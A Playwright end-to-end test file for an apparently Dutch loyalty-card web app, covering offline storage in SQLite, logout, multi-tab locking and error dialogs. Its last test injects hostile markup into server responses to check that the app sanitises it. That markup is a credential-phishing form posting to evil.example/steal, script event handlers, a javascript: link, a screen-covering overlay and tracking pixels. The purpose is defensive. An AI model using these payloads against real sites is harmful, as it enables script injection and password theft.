import type { BrowserContext, Page } from '@playwright/test';
import { API, expect, test } from './fixtures';
import { chooseFromMenu } from './helpers';

const CACHE_KEYS = ['c_customer', 'c_retails', 'c_actions', 'c_ra', 'c_rad', 'c_ar', 'c_messages', 'c_vouchers', 'c_buy'];

function tile(page: Page, name: string) {
  // the app's own tile: a start's first paint draws the same one over it for a moment
  return page.locator('#app .card-tile-name', { hasText: name }).locator('visible=true');
}

/**
 * Texts of every file in the origin-private file system, read on a page without the app (`page` is
 * taken to the manifest); a file that cannot be read (a worker holds it) is null, so callers poll.
 */
async function privateFiles(page: Page): Promise<(string | null)[]> {
  await page.goto('/manifest.webmanifest');
  return page.evaluate(async () => {
    type Entry = { kind: 'file'; getFile(): Promise<File> } | { kind: 'directory'; values(): AsyncIterable<Entry> };
    const texts: (string | null)[] = [];
    const walk = async (dir: { values(): AsyncIterable<Entry> }): Promise<void> => {
      for await (const entry of dir.values()) {
        if (entry.kind === 'directory') await walk(entry);
        else {
          const bytes = await entry
            .getFile()
            .then((file) => file.arrayBuffer())
            .catch(() => null);
          texts.push(bytes && new TextDecoder().decode(bytes));
        }
      }
    };
    await walk((await navigator.storage.getDirectory()) as unknown as { values(): AsyncIterable<Entry> });
    return texts;
  });
}

/** Whether one of the files holds every one of `words`. */
const holds = (texts: (string | null)[], ...words: string[]) =>
  texts.some((file) => file !== null && words.every((word) => file.includes(word)));

/**
 * Waits until a database file holds every one of `words`, read in a second tab so that the app's worker
 * can finish its writes, then takes `page` off the app, as before a restart.
 */
async function untilStored(page: Page, ...words: string[]): Promise<void> {
  const reader = await page.context().newPage();
  await expect.poll(async () => holds(await privateFiles(reader), ...words)).toBe(true);
  await reader.close();
  await page.goto('/manifest.webmanifest');
}

async function cacheKeys(page: Page): Promise<string[]> {
  return page.evaluate((keys) => keys.filter((key) => window.localStorage.getItem(key) !== null), CACHE_KEYS);
}

async function removeCacheKeys(page: Page): Promise<void> {
  await page.evaluate((keys) => keys.forEach((key) => window.localStorage.removeItem(key)), CACHE_KEYS);
}

/** Cuts the app off from the platform server (the app itself still loads). */
async function serverUnreachable(context: BrowserContext): Promise<void> {
  await context.route(`**${API}/**`, (route) => route.abort('internetdisconnected'));
}

test('the data set written to SQLite by one start is read back by the next one, offline', async ({
  page,
  context,
  baseURL,
  storeDemoLogin,
}) => {
  const elsewhere: string[] = [];
  context.on('request', (request) => {
    const url = new URL(request.url());
    if (url.protocol.startsWith('http') && url.origin !== new URL(baseURL!).origin) elsewhere.push(request.url());
  });
  await storeDemoLogin('actions');
  await page.goto('/#/actions');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await page.evaluate(() => navigator.serviceWorker.ready);

  // The database file holds the customer and the companies; the settings-key copies go, so that
  // only the database can bring them back.
  await untilStored(page, 'Jan de Vries', '/tarnook.db');
  await removeCacheKeys(page);

  await context.setOffline(true);
  await page.goto('/#/actions');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await expect(tile(page, 'Eetcafé Eiland')).toBeVisible();
  expect(await cacheKeys(page)).toEqual([]);
  // The database's worker and WebAssembly come from the app's own build.
  expect(elsewhere).toEqual([]);
});

test('after logout the database file no longer holds the customer', async ({ page, context, storeDemoLogin }) => {
  await storeDemoLogin('actions');
  await page.goto('/#/actions');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  // The files are read in a second tab, so that the app's database worker goes on with its writes.
  const reader = await context.newPage();
  await expect.poll(async () => holds(await privateFiles(reader), 'Jan de Vries')).toBe(true);
  await chooseFromMenu(page, 'Uitloggen');
  await page.getByRole('alertdialog').getByRole('button', { name: 'Ja' }).click();
  await expect(page.getByRole('button', { name: 'Scan een pas' })).toBeVisible();
  // Nothing on screen shows the worker's deletes done: every file readable and none with the customer.
  await expect
    .poll(async () => {
      const texts = await privateFiles(reader);
      return texts.every((text) => text !== null) && !holds(texts, 'Jan de Vries');
    })
    .toBe(true);
});

test('an offline restart says when the cards were last confirmed, on the page and on a company card; it goes once loaded', async ({
  page,
  context,
  storeDemoLogin,
}) => {
  await storeDemoLogin('actions');
  await page.goto('/');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await expect.poll(() => page.evaluate(() => localStorage.getItem('c_lastapplied'))).not.toBeNull();
  const confirmedAt = await page.evaluate(() => {
    const at = new Date(Number(localStorage.getItem('c_lastapplied')));
    return `${String(at.getHours()).padStart(2, '0')}:${String(at.getMinutes()).padStart(2, '0')}`;
  });
  const line = page.locator('#app .freshness-line').locator('visible=true');
  await expect(line).toHaveCount(0);
  await page.evaluate(() => navigator.serviceWorker.ready);

  await context.setOffline(true);
  await page.reload();
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await expect(line).toHaveText(`Offline – Bijgewerkt om ${confirmedAt}`);
  // The start's language load is of the pull kind, which says that it is offline.
  await page.getByRole('alertdialog').getByRole('button', { name: 'Sluit' }).click();
  await page
    .getByRole('button', { name: /Boekhandel Bries/ })
    .first()
    .click();
  await expect(
    page.getByRole('dialog', { name: 'Boekhandel Bries' }).getByText(`Offline – Bijgewerkt om ${confirmedAt}`),
  ).toBeVisible();

  await context.setOffline(false);
  await page.reload();
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await expect(line).toHaveCount(0);
});

test('a restart whose delta answer lands before the cache read keeps the messages the answer leaves alone', async ({
  page,
  context,
  storeDemoLogin,
}) => {
  const messagesTab = (count: number) =>
    page.getByRole('button', { name: `Berichten ${count} ongelezen bericht${count === 1 ? '' : 'en'}`, exact: true });
  await storeDemoLogin('actions');
  await page.goto('/#/actions');
  await expect(messagesTab(2)).toBeVisible();
  await page.evaluate(() => navigator.serviceWorker.ready);
  await untilStored(page, 'Verse croissants');

  // The answer is there at once, long before the database has started: it deletes one unread message.
  await context.route(`**${API}/data?*`, (route) =>
    route.fulfill({ json: { error: false, lastupdate: '1700000100', m: { i: { 502: { id: '502', status: 11 } } } } }),
  );
  await page.goto('/#/actions');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await expect(messagesTab(1)).toBeVisible();

  // The next start brings nothing new: what it shows comes from what the first one cached.
  await context.unroute(`**${API}/data?*`);
  await context.route(`**${API}/data?*`, (route) => route.fulfill({ json: { error: false } }));
  await page.goto('/manifest.webmanifest');
  await page.goto('/#/actions');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await expect(messagesTab(1)).toBeVisible();
});

for (const connection of ['online, with an answer that brings nothing', 'offline'] as const) {
  test(`a restart ${connection} shows the badges from the first frame that shows the cached cards`, async ({
    page,
    context,
    storeDemoLogin,
  }) => {
    await storeDemoLogin('actions');
    await page.goto('/#/actions');
    await expect(page.getByRole('button', { name: 'Berichten 2 ongelezen berichten', exact: true })).toBeVisible();
    await page.evaluate(() => navigator.serviceWorker.ready);
    await untilStored(page, 'Verse croissants');

    if (connection === 'offline') await context.setOffline(true);
    else await context.route(`**${API}/data?*`, (route) => route.fulfill({ json: { error: false } }));
    // What the footers say in each painted frame, from the first one that shows a card tile (the
    // snapshot's or the app's) through the app's taking over and its reading the cache.
    await page.addInitScript(() => {
      const frames: string[] = [];
      const watch = window as unknown as { footerFrames: string[]; framesWatched: number };
      watch.footerFrames = frames;
      watch.framesWatched = 0;
      const look = () => {
        // The footer a person sees: the one on top at the bottom of the screen.
        const seen = document.elementFromPoint(innerWidth / 2, innerHeight - 8)?.closest('nav');
        if (seen && document.querySelector('.card-tile-name')) frames.push(seen.textContent);
        if (++watch.framesWatched < 90) requestAnimationFrame(look);
      };
      requestAnimationFrame(look);
    });
    await page.goto('/#/actions');
    await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
    await expect(page.getByRole('button', { name: 'Mijn Tarnook 1 nieuwe actie', exact: true })).toBeVisible();
    await expect(page.getByRole('button', { name: 'Berichten 2 ongelezen berichten', exact: true })).toBeVisible();
    const watched = () =>
      page.evaluate(() => {
        const { footerFrames, framesWatched } = window as unknown as { footerFrames: string[]; framesWatched: number };
        return { footerFrames, framesWatched };
      });
    await expect.poll(async () => (await watched()).framesWatched).toBe(90);
    const frames = (await watched()).footerFrames;
    // each badge: its figure, then what it counts for a screen reader
    const badges = [/Mijn Tarnook\s*1\s*1 nieuwe actie/, /Berichten\s*2\s*2 ongelezen berichten/];
    expect(frames.filter((footer) => badges.some((badge) => !badge.test(footer)))).toEqual([]);
  });
}

test.describe('while the database is still starting', () => {
  // Without the service worker every file comes from the server, where the test can hold one back.
  test.use({ serviceWorkers: 'block' });

  test("an offline start takes over with the app's own cards, and a tap on one opens its company once the data set is read", async ({
    page,
    context,
    storeDemoLogin,
  }) => {
    await storeDemoLogin('actions');
    await page.goto('/#/actions');
    await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
    await untilStored(page, 'Verse croissants');
    await page.close();
    let release = () => {};
    const released = new Promise<void>((resolve) => (release = resolve));
    await context.route('**/assets/sqlite3-*.wasm', async (route) => {
      await released;
      await route.continue();
    });
    await serverUnreachable(context);

    const next = await context.newPage();
    await next.goto('/#/actions');
    await expect(next.locator('#first-paint')).toHaveCount(0);
    await expect(tile(next, 'Aurora Bakkerij')).toBeVisible();
    await expect(next.getByRole('button', { name: 'Berichten 2 ongelezen berichten', exact: true })).toBeVisible();
    await tile(next, 'Aurora Bakkerij').click();
    const company = next.getByRole('dialog', { name: 'Aurora Bakkerij' });
    await expect(company).toHaveCount(0);
    release();
    await expect(company).toBeVisible();
    // The data set's own tiles follow the snapshot's first six.
    await expect.poll(() => next.locator('#app .card-tile-name').count()).toBeGreaterThan(6);
  });
});

test('a second tab cannot take the file: it keeps its copy in the settings keys', async ({ page, context, storeDemoLogin }) => {
  await storeDemoLogin('actions');
  await page.goto('/#/actions');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  await removeCacheKeys(page);
  // The second tab asks for everything, so that its answer has collections to keep.
  await page.evaluate(() => window.localStorage.setItem('c_lastupdate', '0'));

  const second = await context.newPage();
  const refused: string[] = [];
  second.on('worker', (worker) => worker.on('console', (message) => refused.push(message.text())));
  await second.goto('/#/actions');
  await expect(tile(second, 'Aurora Bakkerij')).toBeVisible();
  await expect.poll(() => cacheKeys(second), { timeout: 15_000 }).toEqual(CACHE_KEYS);
  await expect.poll(() => refused.some((text) => text.includes('NoModificationAllowedError'))).toBe(true);
  await second.close();
  await page.close();

  const later = await context.newPage();
  await expect.poll(() => privateFiles(later)).toContainEqual(expect.stringContaining('Jan de Vries'));
});

test('a second tab that cannot take the file shows the cards after a full load, never "Koppel uw pas"', async ({
  page,
  context,
  storeDemoLogin,
}) => {
  await storeDemoLogin('actions');
  await page.goto('/#/actions');
  await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
  // The first tab's load has moved the mark on: its copy is in the tables, which only it can read.
  await expect.poll(() => page.evaluate(() => window.localStorage.getItem('c_lastupdate'))).not.toBe('0');

  const second = await context.newPage();
  await second.addInitScript(() => {
    new MutationObserver(() => {
      // The script runs before the page has a body.
      const body = document.body as HTMLElement | null;
      if (body?.innerText.includes('Koppel uw pas')) window.localStorage.setItem('e2e-empty-state-seen', 'true');
    }).observe(document, { childList: true, subtree: true, characterData: true });
  });
  const marks: string[] = [];
  second.on('request', (request) => {
    if (request.url().includes(`${API}/data`)) marks.push(request.headers()['lastupdate'] ?? '');
  });
  await second.goto('/#/actions');
  await expect(tile(second, 'Aurora Bakkerij')).toBeVisible();
  await expect(tile(second, 'Eetcafé Eiland')).toBeVisible();
  expect(marks.at(-1)).toBe('0');
  expect(marks.length).toBeGreaterThan(1);
  expect(await second.evaluate(() => window.localStorage.getItem('e2e-empty-state-seen'))).toBeNull();
});

for (const [blocked, pattern] of [
  ['its worker script', '**/assets/sqlite.worker-*.js'],
  ['its WebAssembly', '**/assets/sqlite3-*.wasm'],
] as const) {
  test(`without ${blocked} the app keeps its copy in the settings keys and starts from them`, async ({
    page,
    context,
    storeDemoLogin,
  }) => {
    const asked: string[] = [];
    await context.route(pattern, (route) => {
      asked.push(route.request().url());
      return route.abort('blockedbyclient');
    });
    await storeDemoLogin('actions');
    await page.goto('/#/actions');
    await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
    await expect.poll(() => cacheKeys(page)).toEqual(CACHE_KEYS);
    // The settings keys may be written before the database's worker asked for what was blocked.
    await expect.poll(() => asked.length).toBeGreaterThan(0);
    expect(holds(await privateFiles(page), 'Jan de Vries')).toBe(false);

    await serverUnreachable(context);
    await page.goto('/#/actions');
    await expect(tile(page, 'Aurora Bakkerij')).toBeVisible();
    await expect(tile(page, 'Eetcafé Eiland')).toBeVisible();
  });
}

test('a session the server ended during the start-up load: the session-ended dialog, then the home screen', async ({
  page,
  context,
  storeDemoLogin,
}) => {
  await storeDemoLogin('actions');
  await context.route(`**${API}/data?*`, (route) =>
    route.fulfill({ json: { error: true, code: 402, message: 'Sleutel verlopen' } }),
  );
  await page.goto('/#/actions');
  const dialog = page.getByRole('alertdialog');
  await expect(dialog).toContainText('Uw sessie is beïndigd U dient opnieuw in te loggen.');
  await expect(dialog).not.toContainText('Sleutel verlopen');
  expect(await page.evaluate(() => window.localStorage.getItem('c_api_key_v6'))).toBeNull();
  await dialog.getByRole('button', { name: 'Sluit' }).click();
  await expect(page.getByRole('button', { name: 'Scan een pas' })).toBeVisible();
  await expect(tile(page, 'Aurora Bakkerij')).toHaveCount(0);
});

for (const [what, answer, shown] of [
  ['HTTP 500 with a text', { status: 500, body: 'Onderhoud tot 14:00' }, 'Onderhoud tot 14:00'],
  ['HTTP 500 without body', { status: 500, body: '' }, 'Er is iets fout gegaan, probeert u het op een later tijdstip nogmaals'],
  ['HTTP 404 without body', { status: 404, body: '' }, 'Er is iets fout gegaan bij het opvragen van een dienst (404).'],
  ['no answer at all', null, 'Netwerk fout! Controleer uw internetverbindingen.'],
] as const) {
  test(`the first load after login gets ${what}: its message under "Melding!"`, async ({ page, context }) => {
    await context.route(`**${API}/data?*`, (route) => (answer ? route.fulfill(answer) : route.abort('connectionreset')));
    await page.goto('/');
    await chooseFromMenu(page, 'Inloggen');
    const panel = page.getByRole('region', { name: 'Inloggen' });
    await panel.getByLabel('Gebruikersnaam', { exact: true }).fill('demo');
    await panel.getByLabel('Wachtwoord', { exact: true }).fill('Demo#2026');
    await panel.getByRole('button', { name: 'Inloggen' }).click();
    const dialog = page.getByRole('alertdialog');
    await expect(dialog.getByRole('heading', { name: 'Melding!', exact: true })).toBeVisible();
    await expect(dialog).toContainText(shown);
    await dialog.getByRole('button', { name: 'Sluit' }).click();
    await expect(dialog).toBeHidden();
  });
}

/** Markup of a hostile server: a form that asks for a password, styles that cover the screen, pictures from elsewhere, plain and script links, event handlers. */
const HOSTILE =
  '<p>Boeken voor iedereen</p>' +
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="Uw wachtwoord"><button type="submit">Bevestig</button></form>' +
  '<style>ion-content { display: none !important; }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 2147483647; background: url(https://evil.example/bg.png) #fff">Nep-laag</div>' +
  '<img src="http://evil.example/pixel.png" alt="pixel"><img src="x" onerror="window.__pwned = 1"><img srcset="https://evil.example/2x.png 2x">' +
  '<a href="https://evil.example/elders">Gewone link</a> <a href="javascript:window.__pwned = 1">Script-link</a>' +
  '<svg onload="window.__pwned = 1"></svg><iframe src="https://evil.example/frame"></iframe><span onmouseover="window.__pwned = 1">Beweeg</span>';

/** Every rich-text member of the data set, and every company colour, made hostile. */
function poison(value: unknown, key = ''): unknown {
  if (typeof value === 'string') {
    if (/description|text|body/.test(key)) return HOSTILE;
    if (key === 'color') return '#000 url(https://evil.example/colour.png)';
    return value;
  }
  if (Array.isArray(value)) return value.map((item) => poison(item));
  if (typeof value === 'object' && value !== null) {
    return Object.fromEntries(Object.entries(value).map(([name, member]) => [name, poison(member, name)]));
  }
  return value;
}

test('hostile server markup shows but cannot act: no foreign request, nothing covering, no navigation, no script', async ({
  page,
  context,
  baseURL,
}) => {
  const foreign: string[] = [];
  await context.route(
    (url) => url.origin !== new URL(baseURL ?? '').origin,
    (route) => {
      foreign.push(route.request().url());
      return route.abort('blockedbyclient');
    },
  );
  const navigations: string[] = [];
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) navigations.push(frame.url());
  });
  let scriptDialogs = 0;
  page.on('dialog', (dialog) => {
    scriptDialogs++;
    void dialog.dismiss();
  });
  await page.route(`**${API}/data?*`, async (route) => {
    const response = await route.fetch();
    await route.fulfill({ response, json: poison(await response.json()) });
  });
  // The error dialog gets the same markup, from a refused login.
  await page.route(`**${API}/login`, (route) => route.fulfill({ json: { error: true, code: 401, message: HOSTILE } }), {
    times: 1,
  });

  await page.goto('/');
  const login = async () => {
    await chooseFromMenu(page, 'Inloggen');
    const panel = page.getByRole('region', { name: 'Inloggen' });
    await panel.getByLabel('Gebruikersnaam', { exact: true }).fill('demo');
    await panel.getByLabel('Wachtwoord', { exact: true }).fill('Demo#2026');
    await panel.getByRole('button', { name: 'Inloggen' }).click();
  };
  await login();
  const dialog = page.getByRole('alertdialog');
  await expect(dialog).toContainText('Boeken voor iedereen');
  await expect(dialog.getByPlaceholder('Uw wachtwoord')).toHaveCount(0);
  await expect(dialog.getByRole('button', { name: 'Bevestig' })).toHaveCount(0);
  await dialog.getByRole('button', { name: 'Sluit' }).click({ trial: true });
  await dialog.getByRole('button', { name: 'Sluit' }).click();

  await login();
  await expect(page.getByRole('heading', { name: 'Welkom Jan de Vries' })).toBeVisible();
  await page
    .getByRole('navigation')
    .getByRole('button', { name: /^Mijn Tarnook/ })
    .click();
  await page
    .getByRole('button', { name: /Boekhandel Bries/ })
    .first()
    .click();
  await page.getByText('Boekenbon', { exact: true }).filter({ visible: true }).first().click();
  const description = page.getByText('Boeken voor iedereen').filter({ visible: true });
  await expect(description).toBeVisible();
  await expect(page.getByText('Nep-laag').filter({ visible: true })).toBeVisible();
  await expect(page.getByPlaceholder('Uw wachtwoord')).toHaveCount(0);
  // The panel's own close button is what a tap on it reaches: no layer lies over it.
  const close = page.getByRole('button', { name: 'Sluit' }).filter({ visible: true }).last();
  await close.click({ trial: true });
  await page.getByText('Beweeg').filter({ visible: true }).hover();
  expect(foreign).toEqual([]);

  await page.getByText('Script-link').filter({ visible: true }).click();
  const opened = context.waitForEvent('page');
  await page.getByText('Gewone link').filter({ visible: true }).click();
  // The plain link leaves the app the way every external link does: in a window of its own.
  await opened;
  await expect.poll(() => foreign).toEqual(['https://evil.example/elders']);
  expect(navigations.every((url) => new URL(url).origin === new URL(baseURL ?? '').origin)).toBe(true);
  expect(new URL(page.url()).origin).toBe(new URL(baseURL ?? '').origin);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  expect(scriptDialogs).toBe(0);
  await close.click();
});
